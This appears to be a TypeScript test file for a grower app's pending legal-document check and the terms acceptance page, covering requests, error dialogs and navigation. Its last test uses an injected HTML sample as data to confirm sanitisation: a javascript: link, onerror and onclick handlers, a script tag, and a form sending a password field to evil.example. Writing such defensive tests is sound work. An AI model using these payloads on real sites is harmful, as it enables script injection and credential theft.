// The check for a pending legal document before a contract action, and the page on which the
// grower reads and accepts it.

import { afterEach, describe, expect, it } from "vitest";
import { bootSignedIn, dialogTitles, json, replyTo, sent, settleAll, shownText, text, type Run } from "./signing-support";
import { CONTACT_MARKUP, expectContactLinks } from "./markup-links";

let run: Run | undefined;
afterEach(() => {
  run?.h.shutdown();
  run = undefined;
});

const PENDING = "/QuorvexCommon/api/legalDocuments/pending/";
const ACCEPT = "/QuorvexCommon/api/legalDocuments/accept";
const PAGE = "ElectronicContractingTermsAndConditions";
const UNEXPECTED = "view.orderTypes.pendingLegalDocuments.unexpectedServerError.dialog.title";
const AGREE_ERROR = "view.electronicContractingTermsAndConditions.agreeError.dialog.title";

const DOC = { documentId: "LD-1", documentName: "Contract Creation Terms", version: "1", text: "<p>First terms</p><p>Second paragraph</p>" };

/** Starts the check as a caller does, with a recording action. */
async function check(r: Run, marker = "CashBid") {
  const done: string[] = [];
  r.h.StoreManager.electronicContractingTermsNavButton = marker;
  r.h.Helper.checkPendingLegalDocuments(() => done.push("action"));
  await settleAll(r.h);
  return done;
}

function errorBody(key: string) {
  return JSON.stringify({ userMessages: [{ key, text: "server text" }] });
}

describe("the pending-document check", () => {
  it.each([
    ["null", "null"],
    ["an empty object", "{}"],
    ["an empty list", "[]"],
  ])("a reply of %s counts as nothing pending", async (_what, body) => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => ({ status: 200, headers: { "Content-Type": "application/json" }, body }));
    expect(await check(r)).toEqual(["action"]);
    expect(r.h.dialogs()).toEqual([]);
  });

  it("asks for the contract creation terms and, with none pending (204), runs the action at once", async () => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => ({ status: 204, headers: {}, body: "" }));
    const done = await check(r);
    expect(done).toEqual(["action"]);
    expect(r.h.shownPage()).toBe("Home");
    const [req] = sent(r.h, PENDING);
    expect(req.method.toUpperCase()).toBe("GET");
    expect(new URL(req.url).pathname).toBe("/QuorvexCommon/api/legalDocuments/pending/Contract%20Creation%20Terms");
    expect(req.headers.Accept).toBe("application/json");
    expect(req.headers["X-TALVO-SITECODE"]).toBe("agri");
    expect(r.h.dialogs()).toEqual([]);
  });

  it("opens the document page with a pending document, and the action waits for the acceptance", async () => {
    const r = (run = await bootSignedIn());
    const done = await check(r);
    expect(done).toEqual([]);
    expect(r.h.shownPage()).toBe(PAGE);
    // The stand-in's document: formatted markup, not source text.
    const box = document.querySelector("#contractingTermsPage .legalDocumentText")!;
    expect(box.querySelector("h3")?.textContent).toBe("Contract Creation Terms");
    expect(box.querySelectorAll("li").length).toBeGreaterThan(1);
    expect(box.textContent).not.toContain("<p>");

    await r.h.press(`${PAGE}--agreeTerms`);
    await settleAll(r.h);
    expect(done).toEqual(["action"]);
    expect(r.h.session().pendingLegalDocuments).toBeNull();
    const [accept] = sent(r.h, ACCEPT);
    expect(accept.method.toUpperCase()).toBe("POST");
    const body = JSON.parse(accept.body ?? "");
    expect(Object.keys(body)).toEqual(["documents"]);
    expect(body.documents).toHaveLength(1);
    expect(body.documents[0].documentName).toBe("Contract Creation Terms");
    expect(accept.headers["Content-Type"]).toBe("application/json");

    // A second press before the action has left the page sends nothing.
    await r.h.press(`${PAGE}--agreeTerms`);
    expect(dialogTitles(r.h)).toEqual([text(r.h, AGREE_ERROR)]);
    expect(sent(r.h, ACCEPT)).toHaveLength(1);
    expect(done).toEqual(["action"]);
  });

  it("sends the document back exactly as received", async () => {
    const r = (run = await bootSignedIn());
    const odd = { ...DOC, extra: { nested: [1, "two"] }, version: 7 };
    replyTo(r.h, PENDING, () => json(odd));
    replyTo(r.h, ACCEPT, () => json({ ok: true }));
    await check(r);
    await r.h.press(`${PAGE}--agreeTerms`);
    await settleAll(r.h);
    expect(JSON.parse(sent(r.h, ACCEPT)[0].body ?? "")).toEqual({ documents: [odd] });
  });

  const FAILURES: Array<[string, () => ReturnType<typeof json>, string]> = [
    ["a user message key", () => ({ status: 409, headers: {}, body: errorBody("error.legalDocuments.outdated") }), "error.legalDocuments.outdated.title"],
    ["a key the bundle lacks", () => ({ status: 400, headers: {}, body: errorBody("error.not.in.bundle") }), "error.unexpectedServerError.title"],
    ["a body that is no JSON", () => ({ status: 500, headers: {}, body: "<html>oops</html>" }), UNEXPECTED],
    ["a body without userMessages", () => json({ message: "x" }, 500), UNEXPECTED],
    ["a reply that is neither a document nor nothing", () => json("a text"), UNEXPECTED],
    ["a list of documents in place of one", () => json([DOC]), UNEXPECTED],
  ];

  it.each(FAILURES)("a failed check with %s shows its dialog and runs nothing", async (_what, reply, title) => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, reply);
    const done = await check(r);
    expect(dialogTitles(r.h)).toEqual([text(r.h, title)]);
    expect(done).toEqual([]);
    expect(r.h.shownPage()).toBe("Home");
  });

  it("a time-out shows only the network dialog; offline nothing is sent", async () => {
    const r = (run = await bootSignedIn());
    r.h.bridge.http.script((url) => url.includes(PENDING), { fail: "timeout", times: 1 });
    const done = await check(r);
    await r.h.advance(31_000);
    expect(dialogTitles(r.h)).toEqual([text(r.h, "common.msg.networkError.title")]);
    r.h.ui.closeAllDialogs();
    r.h.bridge.network.type = "none";
    const before = sent(r.h, PENDING).length;
    await check(r);
    expect(sent(r.h, PENDING)).toHaveLength(before);
    expect(dialogTitles(r.h)).toEqual([text(r.h, "common.msg.noDataConnection.title")]);
    expect(done).toEqual([]);
  });

  it("a second check that finds another document replaces the record, and the page shows the new one", async () => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => json(DOC));
    await check(r);
    expect(shownText(`${PAGE}--termsText`)).toContain("First terms");
    await r.h.press("contractingTermsPage-navButton");
    await settleAll(r.h);
    replyTo(r.h, PENDING, () => json({ ...DOC, documentId: "LD-2", text: "<p>Newer terms</p>" }));
    const done = await check(r);
    expect(shownText(`${PAGE}--termsText`)).toBe("Newer terms");
    expect(r.h.session().pendingLegalDocuments?.legalDocs).toEqual([{ ...DOC, documentId: "LD-2", text: "<p>Newer terms</p>" }]);
    replyTo(r.h, ACCEPT, () => json({}));
    await r.h.press(`${PAGE}--agreeTerms`);
    await settleAll(r.h);
    expect(JSON.parse(sent(r.h, ACCEPT)[0].body ?? "").documents[0].documentId).toBe("LD-2");
    expect(done).toEqual(["action"]);
  });
});

describe("the document page", () => {
  it.each([
    ["a user message key", { status: 409, headers: {}, body: errorBody("error.legalDocuments.outdated") }, "error.legalDocuments.outdated.title"],
    ["a body that is no JSON", { status: 500, headers: {}, body: "Internal error" }, AGREE_ERROR],
    ["a body without userMessages", { status: 400, headers: {}, body: "{}" }, AGREE_ERROR],
  ])("a failed acceptance with %s shows its dialog, keeps the record and runs nothing", async (_what, reply, title) => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => json(DOC));
    const done = await check(r);
    replyTo(r.h, ACCEPT, () => reply);
    await r.h.press(`${PAGE}--agreeTerms`);
    await settleAll(r.h);
    expect(dialogTitles(r.h)).toEqual([text(r.h, title)]);
    expect(done).toEqual([]);
    expect(r.h.session().pendingLegalDocuments?.legalDocs).toEqual([DOC]);
    expect(r.h.logLines().some((l) => l.includes("Unexpected error while agreeing to terms"))).toBe(true);
    // The user may try again.
    r.h.ui.closeAllDialogs();
    replyTo(r.h, ACCEPT, () => json({}));
    await r.h.press(`${PAGE}--agreeTerms`);
    await settleAll(r.h);
    expect(done).toEqual(["action"]);
  });

  it.each([
    ["CashBid", "CashBid"],
    ["", "Home"],
  ])("back with the marker %j goes to %s, clears the marker and keeps the record", async (marker, target) => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => json(DOC));
    if (target !== "Home") await r.h.nav(target);
    const done = await check(r, marker);
    await r.h.press("contractingTermsPage-navButton");
    await settleAll(r.h);
    expect(r.h.shownPage()).toBe(target);
    expect(r.h.StoreManager.electronicContractingTermsNavButton).toBe("");
    expect(r.h.session().pendingLegalDocuments?.legalDocs).toEqual([DOC]);
    expect(done).toEqual([]);
  });

  it("shows the no-text line without a record, and accepting then sends nothing", async () => {
    const r = (run = await bootSignedIn());
    r.h.session().pendingLegalDocuments = null;
    await r.h.nav(PAGE);
    expect(shownText(`${PAGE}--termsText`)).toBe(text(r.h, "view.electronicContractingTermsAndConditions.noText.text"));
    await r.h.press(`${PAGE}--agreeTerms`);
    expect(dialogTitles(r.h)).toEqual([text(r.h, AGREE_ERROR)]);
    expect(sent(r.h, ACCEPT)).toHaveLength(0);
  });

  it("a phone or e-mail link in a document opens the dialer or the composer once checked; the others are text", async () => {
    const r = (run = await bootSignedIn());
    replyTo(r.h, PENDING, () => json({ ...DOC, text: `<p>${CONTACT_MARKUP}</p>` }));
    await check(r);
    expectContactLinks(document.getElementById(`${PAGE}--termsText`)!, r.h.bridge);
  });

  it("shows a hostile document's text without its script, event attribute, script link or form", async () => {
    const r = (run = await bootSignedIn());
    const hostile =
      '<p>Read <a href="javascript:alert(1)">this</a> and <a href="https://talvo.example/terms">the full terms</a>.</p>' +
      '<img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>' +
      '<form action="https://evil.example"><input name="pw"><button>Send</button></form><p onclick="window.__hit=3">Last line</p>';
    replyTo(r.h, PENDING, () => json({ ...DOC, text: hostile }));
    await check(r);
    const box = document.getElementById(`${PAGE}--termsText`)!;
    expect(box.textContent).toContain("Read this and the full terms.");
    expect(box.textContent).toContain("Last line");
    expect(box.querySelector("script, form, input, [onerror], [onclick], [href^='javascript']")).toBeNull();
    expect((window as { __hit?: number }).__hit).toBeUndefined();
    // A link opens the system browser, never the app's own view; the script link is not a link any more.
    (box.querySelector("a[href^='https']") as HTMLElement).click();
    (Array.from(box.querySelectorAll("a")).find((a) => a.textContent === "this") as HTMLElement).click();
    expect(r.h.bridge.systemBrowser.opened).toEqual(["https://talvo.example/terms"]);
  });
});
